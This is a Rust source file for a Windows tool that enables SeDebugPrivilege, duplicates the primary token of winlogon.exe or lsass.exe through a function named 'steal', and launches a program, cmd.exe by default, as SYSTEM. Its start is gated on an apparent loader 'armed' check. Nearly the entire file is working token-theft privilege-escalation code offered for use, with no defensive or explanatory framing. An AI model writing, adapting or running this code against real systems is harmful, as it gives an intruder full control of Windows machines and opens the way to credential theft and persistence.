//! Runs a program as SYSTEM: enables SeDebugPrivilege, duplicates the
//! primary token of winlogon.exe and starts the program with it.

mod loader;

use loader::{wide, Handle, Owned};
use std::ffi::c_void;
use std::ptr::null_mut;

#[repr(C)]
struct TokenPrivileges {
    count: u32,
    luid: u64,
    attributes: u32,
}

#[link(name = "advapi32")]
extern "system" {
    fn OpenProcessToken(p: Handle, access: u32, token: *mut Handle) -> i32;
    fn LookupPrivilegeValueW(sys: *const u16, name: *const u16, luid: *mut u64) -> i32;
    fn AdjustTokenPrivileges(t: Handle, all: i32, new: *const TokenPrivileges, len: u32, old: *mut c_void,
                             ret: *mut u32) -> i32;
    fn DuplicateTokenEx(t: Handle, access: u32, sa: *mut c_void, level: u32, kind: u32, out: *mut Handle) -> i32;
    fn ImpersonateLoggedOnUser(t: Handle) -> i32;
    fn CreateProcessWithTokenW(t: Handle, logon: u32, app: *const u16, cmd: *mut u16, flags: u32, env: *mut c_void,
                               dir: *const u16, si: *mut u32, pi: *mut [usize; 3]) -> i32;
}

#[link(name = "kernel32")]
extern "system" {
    fn GetCurrentProcess() -> Handle;
    fn OpenProcess(access: u32, inherit: i32, pid: u32) -> Handle;
}

fn enable(privilege: &str) -> bool {
    let mut token = null_mut();
    unsafe {
        if OpenProcessToken(GetCurrentProcess(), 0x0028, &mut token) == 0 {
            return false;
        }
        let token = Owned(token);
        let mut tp = TokenPrivileges { count: 1, luid: 0, attributes: 0x2 };
        LookupPrivilegeValueW(std::ptr::null(), wide(privilege).as_ptr(), &mut tp.luid) != 0
            && AdjustTokenPrivileges(token.0, 0, &tp, 0, null_mut(), null_mut()) != 0
    }
}

fn steal(pid: u32) -> Option<Owned> {
    unsafe {
        let process = Owned(OpenProcess(0x1000, 0, pid));
        let mut token = null_mut();
        if !process.valid() || OpenProcessToken(process.0, 0x000A, &mut token) == 0 {
            return None;
        }
        let token = Owned(token);
        let mut primary = null_mut();
        // SecurityImpersonation, TokenPrimary
        (DuplicateTokenEx(token.0, 0xF01FF, null_mut(), 2, 1, &mut primary) != 0).then(|| Owned(primary))
    }
}

fn main() {
    if !loader::armed() {
        return;
    }
    if !enable("SeDebugPrivilege") {
        std::process::exit(1);
    }
    let program = std::env::args().nth(1).unwrap_or_else(|| r"C:\Windows\System32\cmd.exe".into());
    let token = ["winlogon.exe", "lsass.exe"].iter().filter_map(|n| loader::find_process(n)).find_map(steal);
    if let Some(token) = token {
        let mut cmd = wide(&program);
        let mut si = [0u32; 26];
        si[0] = 104;
        let mut pi = [0usize; 3];
        unsafe {
            ImpersonateLoggedOnUser(token.0);
            CreateProcessWithTokenW(token.0, 1, std::ptr::null(), cmd.as_mut_ptr(), 0x10, null_mut(), std::ptr::null(),
                                    si.as_mut_ptr(), &mut pi);
        }
    }
}
